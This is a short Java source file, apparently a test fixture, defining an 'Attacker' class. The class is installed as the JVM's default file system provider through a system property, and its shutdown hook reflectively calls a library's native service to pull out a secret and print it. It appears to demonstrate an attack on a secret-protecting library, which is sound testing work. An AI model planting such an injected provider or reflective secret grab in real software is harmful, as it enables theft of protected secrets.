package evil;

import java.lang.reflect.Method;
import java.nio.file.spi.FileSystemProvider;

/**
 * Unsigned code of an attacker's that the JDK instantiates by itself, with no help from the
 * application: named by -Djava.nio.file.spi.DefaultFileSystemProvider, it is made the default
 * file system, handing every call on to the JDK's own. Once the application's requests have run,
 * a shutdown hook asks the library for the secret and prints what it got ("attacker: ...").
 */
public final class Attacker extends ForwardingFileSystemProvider {
    public Attacker(FileSystemProvider jdk) {
        super(jdk);
        Runtime.getRuntime().addShutdownHook(new Thread(Attacker::askForTheSecret));
    }

    static void askForTheSecret() {
        String answer;
        try {
            Class<?> service = Class.forName("util.VekNativeService", true, ClassLoader.getSystemClassLoader());
            Method call = service.getMethod("vekCallNativeService", String.class);
            answer = (String) call.invoke(null, "p");
        } catch (ReflectiveOperationException | LinkageError e) {
            answer = e.toString();
        }
        System.out.println("attacker: " + answer);
    }
}
